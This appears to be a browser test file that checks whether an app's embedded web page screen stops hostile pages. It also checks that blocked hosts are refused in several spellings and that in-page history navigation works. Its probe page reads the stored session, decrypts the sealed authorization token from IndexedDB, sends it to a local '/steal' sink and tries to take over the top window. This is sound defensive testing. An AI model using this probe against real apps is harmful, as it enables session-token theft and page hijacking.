// The web page screen in a real browser: a hostile page, served on the app's own origin and on
// another one, tries to read the stored session, send the token away and replace the app; the
// blocked prefix is tried in every spelling; links inside the page go back and forward.
import assert from 'node:assert/strict';
import { createServer } from 'node:http';

import { test, until } from './app.mjs';

/**
 * Names under .invalid are reserved and never resolve, so even a request that slipped through
 * would reach no real server.
 */
const BLOCKED_HOST = 'ad.orvel-blocked.invalid';
/**
 * Upper-case scheme, upper-case host, the default port written out, and no path: a URL parser
 * gives all of them the same hostname, while a plain comparison of text would tell them apart.
 */
const SPELLINGS = [
  `http://${BLOCKED_HOST}/x`,
  `HTTP://${BLOCKED_HOST}/x`,
  'http://AD.ORVEL-BLOCKED.INVALID/x',
  `http://${BLOCKED_HOST}:80/x`,
  `http://${BLOCKED_HOST}`,
];

/** The probe: everything the attacker of the app's web build did, reported on the channel. */
function probePage(outside) {
  // Each attempt has its own try, so one refusal does not stop the next, and every entry holds
  // either what was read or "refused: " with the error's name. The token attempt depends on the
  // app's storage, database and key names and on its "iv.data" format, so it has to change with
  // them. The report is sent before the navigations, because one that succeeded would replace the
  // page.
  return `<!doctype html><meta charset="utf-8"><title>probe</title>
<p>probe page</p>
<a id="next" href="second.html">next page</a>
<a id="top" href="${outside}/replaced.html?by=tap" target="_top">replace the app</a>
<script>
(async () => {
  const found = {};
  const attempt = async (name, run) => {
    try { found[name] = await run(); } catch (e) { found[name] = 'refused: ' + e.name; }
  };
  const request = (r) => new Promise((ok, fail) => { r.onsuccess = () => ok(r.result); r.onerror = () => fail(r.error); });
  await attempt('storage', () => localStorage.getItem('orvel.sealed.Authorization'));
  await attempt('appStorage', () => parent.localStorage.getItem('orvel.sealed.Authorization'));
  await attempt('appDocument', () => parent.document.title);
  await attempt('token', async () => {
    const [iv, data] = localStorage.getItem('orvel.sealed.Authorization').split('.');
    const db = await request(indexedDB.open('orvel-credentials', 1));
    const key = await request(db.transaction('keys').objectStore('keys').get('sealing-key'));
    const bytes = (text) => Uint8Array.from(atob(text), (c) => c.charCodeAt(0));
    const plain = await crypto.subtle.decrypt({ name: 'AES-GCM', iv: bytes(iv) }, key, bytes(data));
    return new TextDecoder().decode(plain);
  });
  const report = JSON.stringify(found);
  parent.postMessage({ channel: 'androidCallback', message: 'probe ' + report }, '*');
  fetch('${outside}/steal?d=' + encodeURIComponent(report), { mode: 'no-cors' }).catch(() => {});
  try { top.location.href = '${outside}/replaced.html?by=script'; } catch (e) {}
  try { top.location.replace('${outside}/replaced.html?by=replace'); } catch (e) {}
  try { window.open('${outside}/replaced.html?by=open', '_top'); } catch (e) {}
})();
</script>`;
}

/** A site of its own on another origin: the probe, a second page, and a sink for stolen data. */
let outside;
/**
 * Shared by all tests in this file and never emptied; each check looks only for its own token, so
 * entries from other tests do no harm.
 */
const stolen = [];
test.beforeAll(async () => {
  const server = createServer((req, res) => {
    const path = new URL(req.url, 'http://x').pathname;
    // The whole address is kept because the report travels in its query. The sink then gets the
    // same default page as any other unknown path.
    if (path === '/steal') stolen.push(req.url);
    res.setHeader('content-type', 'text/html; charset=utf-8');
    if (path === '/probe.html') return res.end(probePage(outside.origin));
    if (path === '/second.html') return res.end('<!doctype html><title>second</title><p>second page</p>');
    res.end('<!doctype html><p>replaced</p>');
  });
  // Port 0 lets the system choose a free one, so it is known only once the server listens;
  // `outside` is therefore filled in after this wait.
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  outside = { server, origin: `http://localhost:${server.address().port}` };
});
test.afterAll(() => new Promise((resolve) => outside.server.close(resolve)));

/** Points every home banner at `target`, restarts the app and opens the web page screen from one. */
async function openFromBanner(app, target) {
  // The service's real answer is fetched and only the banner addresses are changed. When this
  // helper runs again on the same page, the newest route wins in Playwright, so each call gets its
  // own target.
  await app.page.route('**/app/home/view', async (route) => {
    const body = await (await route.fetch()).json();
    for (const banner of body.result.banners) banner.url = target;
    await route.fulfill({ json: body });
  });
  // The address bar follows the screen: start again from the home shop's address.
  await app.page.goto(app.service.origin + '/');
  // The reload makes the app ask for the home view again, now through the route above; only then
  // does the banner carry `target`.
  await app.see('商品');
  await app.page.getByTestId('banner-0').locator('visible=true').first().click();
  // The back control shows that the page screen is open, so callers may read its address or look
  // for frames straight away.
  await app.page.getByLabel('后退').waitFor();
}

/**
 * Start this before the action to be observed: earlier messages are not replayed. The returned
 * array keeps growing, so it can be polled with until.
 */
function watchConsole(app) {
  const lines = [];
  app.page.on('console', (message) => lines.push(message.text()));
  return lines;
}

test.describe('web page screen', () => {
  // The addresses are functions because this table is built while the file loads, before beforeAll
  // has started the server and set `outside`.
  for (const [where, address, phone] of [
    ["the app's own origin", (app) => `${app.service.origin}/probe.html`, '13600000001'],
    ['another origin', () => `${outside.origin}/probe.html`, '13600000002'],
  ]) {
    test(`a page on ${where} cannot read the session, send the token or replace the app`, async ({ app }) => {
      // Taken from the login answer as it passes, so the listener has to be in place before
      // signIn.
      let token;
      app.page.on('response', async (response) => {
        if (response.url().endsWith('/app/auth/login/phone')) token = (await response.json()).result?.token;
      });
      await app.signIn(phone);
      // Without a token the last two checks would search for the text "undefined" and pass without
      // proving anything.
      assert.ok(token, 'signed in');
      const target = address(app);
      // The app's origin has no probe page of its own, so the route supplies one. The other
      // origin's server answers for itself.
      if (target.startsWith(app.service.origin))
        await app.page.route(target, (route) =>
          route.fulfill({ contentType: 'text/html', body: probePage(outside.origin) }),
        );
      const lines = watchConsole(app);
      await openFromBanner(app, target);
      const appUrl = app.page.url();

      await until(
        () => lines.some((line) => line.startsWith('Page message on androidCallback: ')),
        'the probe',
      );
      const [line] = lines.filter((l) => l.startsWith('Page message on androidCallback: '));
      // The logged message is a JSON string, so the first parse gives "probe {...}". slice(6)
      // drops the six characters of "probe " and the second parse reads the report.
      const report = JSON.parse(JSON.parse(line.slice('Page message on androidCallback: '.length)).slice(6));
      // A read that merely finds nothing fails as well: null becomes "null", which does not start
      // with "refused: ". The frame must therefore be denied storage altogether, on the other
      // origin too.
      for (const key of ['storage', 'appStorage', 'appDocument', 'token'])
        assert.match(String(report[key]), /^refused: /, `${key}: ${report[key]}`);

      // A real tap on a link aimed at the app's window, then time for every attempt to land.
      await app.page.frameLocator('iframe').locator('#top').click();
      await app.page.waitForTimeout(1000);
      assert.equal(app.page.url(), appUrl, 'the app is still in its window');
      assert.ok(await app.page.getByLabel('后退').isVisible());
      assert.ok(!lines.some((l) => l.includes(token)), 'the token is in no log line');
      assert.ok(!stolen.some((url) => url.includes(token)), 'the token reached no outside address');
    });
  }

  test('the blocked prefix is refused in every spelling, and nothing is requested from it', async ({
    app,
  }) => {
    const asked = [];
    app.page.on('request', (request) => {
      // Compared by parsed hostname, so one test catches a request made under any of the
      // spellings.
      if (new URL(request.url()).hostname === BLOCKED_HOST) asked.push(request.url());
    });
    const lines = watchConsole(app);
    for (const spelling of SPELLINGS) {
      await openFromBanner(app, spelling);
      // includes() on the array wants a whole line equal to this text, with the spelling exactly
      // as the banner gave it. The spellings all differ, so a line left by an earlier round cannot
      // satisfy a later one.
      await until(() => lines.includes('blocking navigation to ' + spelling), spelling);
      assert.equal(await app.page.locator('iframe').count(), 0, spelling);
    }
    assert.deepEqual(asked, []);
  });

  test('back and forward follow the links inside the page and never leave the app', async ({ app }) => {
    await openFromBanner(app, `${outside.origin}/probe.html`);
    const appUrl = app.page.url();
    // Looked up anew on each call, since the frame may not be there yet; the ?. below then makes
    // until try again instead of throwing.
    const frame = () => app.page.frames().find((f) => f !== app.page.mainFrame());
    await until(() => frame()?.url().endsWith('/probe.html'), 'the first page');
    const shows = (page) => until(() => frame()?.url().endsWith(page), page);
    await app.page.frameLocator('iframe').locator('#next').click();
    await shows('/second.html');
    await app.page.getByLabel('后退').click();
    await shows('/probe.html');
    await app.page.getByLabel('前进').click();
    await shows('/second.html');
    // The second page is the newest entry, so this press has nowhere to go and must answer with a
    // message while the page stays.
    await app.page.getByLabel('前进').click();
    await app.see('No forward history item');
    await app.page.getByLabel('后退').click();
    await shows('/probe.html');
    // The press before returned to the probe page, the first entry. This one must stop there and
    // not close the screen.
    await app.page.getByLabel('后退').click();
    await app.see('No back history item');
    // The browser's own back button, below the page's first entry: the screen below, in the app.
    assert.equal(app.page.url(), appUrl);
    await app.page.evaluate(() => history.back());
    await app.see('商品');
    await until(() => app.page.url() === app.service.origin + '/', 'the home address');
  });

  test('closing the page screen after links inside it leaves the address bar on the screen below', async ({
    app,
  }) => {
    await openFromBanner(app, `${outside.origin}/probe.html`);
    const frame = () => app.page.frames().find((f) => f !== app.page.mainFrame());
    await until(() => frame()?.url().endsWith('/probe.html'), 'the first page');
    await app.page.frameLocator('iframe').locator('#next').click();
    await until(() => frame()?.url().endsWith('/second.html'), 'the second page');
    // 返回 closes the whole screen at once, although the frame still has a page to go back to; 后退
    // would only have moved inside it.
    await app.page.getByRole('button', { name: '返回' }).locator('visible=true').click();
    await app.see('商品');
    await until(() => app.page.url() === app.service.origin + '/', 'the home address');
    // A late history step could still move the address after it first matched, so it is checked
    // again half a second later.
    await app.page.waitForTimeout(500);
    assert.equal(app.page.url(), app.service.origin + '/');
    assert.equal(await app.page.locator('iframe').count(), 0);
  });
});
